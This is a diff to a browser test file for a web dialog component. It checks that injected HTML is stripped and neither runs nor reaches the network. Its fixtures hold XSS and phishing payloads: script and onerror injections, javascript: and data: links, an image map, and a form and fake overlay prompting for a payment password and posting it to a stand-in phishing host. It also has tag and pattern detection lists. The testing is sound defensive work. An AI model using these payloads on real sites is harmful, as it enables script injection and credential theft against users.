@@ -13,7 +13,7 @@ async function openDialog(page: Page, content: string, extra: Record<string, str
   await page.addInitScript(() => {
     const w = window as unknown as { __hostile: string[] }
     w.__hostile = []
-    const HOSTILE_TAGS = /^(script|iframe|frame|object|embed|form|input|svg|math|style|link|meta|base)$/i
+    const HOSTILE_TAGS = /^(script|iframe|frame|object|embed|form|input|svg|math|style|link|meta|base|map|area)$/i
     const check = (el: Element) => {
       if (!el.closest('.model__content')) return
       if (HOSTILE_TAGS.test(el.localName)) w.__hostile.push(`<${el.localName}>`)
@@ -42,7 +42,9 @@ const hostileSeen = (page: Page) => page.evaluate(() => (window as unknown as { 
 test.describe('dialog content', () => {
   test.use({ baseURL: harnessURL })
 
-  const hostile: [string, string][] = [
+  const art = `${harnessURL}/fake-media/art/1.svg`
+  // [name, markup, what a reader would tap]
+  const hostile: [string, string, string?][] = [
     ['a script tag', '<script>window.__pwned = "script"</script>'],
     ['an onerror picture', '<img src="/no-such-picture.png" onerror="window.__pwned = \'img\'">'],
     ['a javascript: link', '<a href="javascript:window.__pwned = \'link\'">点击领取</a>'],
@@ -51,9 +53,16 @@ test.describe('dialog content', () => {
     ['a form', '<form action="https://phish.example/steal"><input name="pw" placeholder="支付密码"><button>提交</button></form>'],
     ['a data: link and an object', '<a href="data:text/html,<script>alert(1)</script>">查看</a><object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
     ['a style that loads', '<style>@import url("https://phish.example/x.css")</style><p style="color:red">红字</p>'],
+    [
+      'an image map',
+      `<img src="${art}" usemap="#m" width="120" height="120"><map name="m">` +
+        '<area shape="rect" coords="0,0,60,120" href="https://phish.example/out">' +
+        '<area shape="default" href="javascript:window.__pwned = \'area\'"></map>',
+      'img',
+    ],
   ]
 
-  for (const [name, markup] of hostile) {
+  for (const [name, markup, tap = 'a'] of hostile) {
     test(`${name} neither runs nor survives`, async ({ page }) => {
       const outside: string[] = []
       page.on('request', (req) => {
@@ -62,10 +71,10 @@ test.describe('dialog content', () => {
       page.on('dialog', (d) => void d.dismiss().then(() => outside.push(`dialog ${d.message()}`)))
       const body = await openDialog(page, `<p>公告：${markup}<b>内容照常显示</b></p>`)
       await expect(body.locator('b')).toHaveText('内容照常显示')
-      for (const link of await body.locator('a').all()) await link.click()
+      for (const target of await body.locator(tap).all()) await target.click()
       await page.waitForLoadState('networkidle')
       const html = await body.innerHTML()
-      expect(html).not.toMatch(/<(script|iframe|svg|form|input|button|object|embed|style)\b|\son\w+=|javascript:|data:text/i)
+      expect(html).not.toMatch(/<(script|iframe|svg|form|input|button|object|embed|style|map|area)\b|\son\w+=|\susemap=|javascript:|data:text/i)
       expect(await ran(page)).toBeNull()
       expect(await hostileSeen(page)).toEqual([])
       expect(outside).toEqual([])
@@ -95,11 +104,32 @@ test.describe('dialog content', () => {
     await shot(page, 'frame-dialog')
   })
 
+  test('a fixed-position style stays inside the content box and covers nothing else', async ({ page }) => {
+    const body = await openDialog(
+      page,
+      '<p>公告正文</p><div class="fake-ui" style="position:fixed;inset:0;z-index:99999;background:#fff;color:#1a1a1a">' +
+        '<p>支付密码已过期，请重新输入</p></div>',
+    )
+    const fake = body.locator('.fake-ui')
+    await expect(fake).toHaveCSS('position', 'fixed')
+    const [inner, outer] = [(await fake.boundingBox())!, (await body.boundingBox())!]
+    expect(inner.x).toBeGreaterThanOrEqual(outer.x - 0.5)
+    expect(inner.y).toBeGreaterThanOrEqual(outer.y - 0.5)
+    expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 0.5)
+    expect(inner.y + inner.height).toBeLessThanOrEqual(outer.y + outer.height + 0.5)
+    const confirm = page.locator(`${top} .model button`)
+    const box = (await confirm.boundingBox())!
+    const centre = { x: box.x + box.width / 2, y: box.y + box.height / 2 }
+    expect(await confirm.evaluate((el, { x, y }) => el.contains(document.elementFromPoint(x, y)), centre)).toBe(true)
+    expect(await page.evaluate(() => !!document.elementFromPoint(5, 5)?.closest('.fake-ui'))).toBe(false)
+  })
+
   test('the buttons in order; a tap tells the page, which closes the dialog', async ({ page }) => {
     await openDialog(page, '确定要取消挂单吗？', { title: '提示', cancel: '1', copy: '1' })
     await expect(page.locator(`${top} .model button`)).toHaveText(['再想想', '确认', '复制'])
     await expect(page.locator(`${top} .model__button--cancel`)).toHaveCSS('background-color', 'rgb(224, 224, 235)')
     await expect(page.locator(`${top} .model button`).nth(1)).toHaveCSS('background-color', 'rgb(93, 95, 239)')
+    await expect(page.locator(`${top} .model button`).nth(2)).toHaveCSS('background-color', 'rgb(93, 95, 239)')
     await page.locator(`${top} .model button`).nth(0).click()
     await expect(page.locator(`${top} [data-test=dialog-events]`)).toHaveText('cancel')
     await expect(page.locator(`${top} .model`)).toBeHidden()
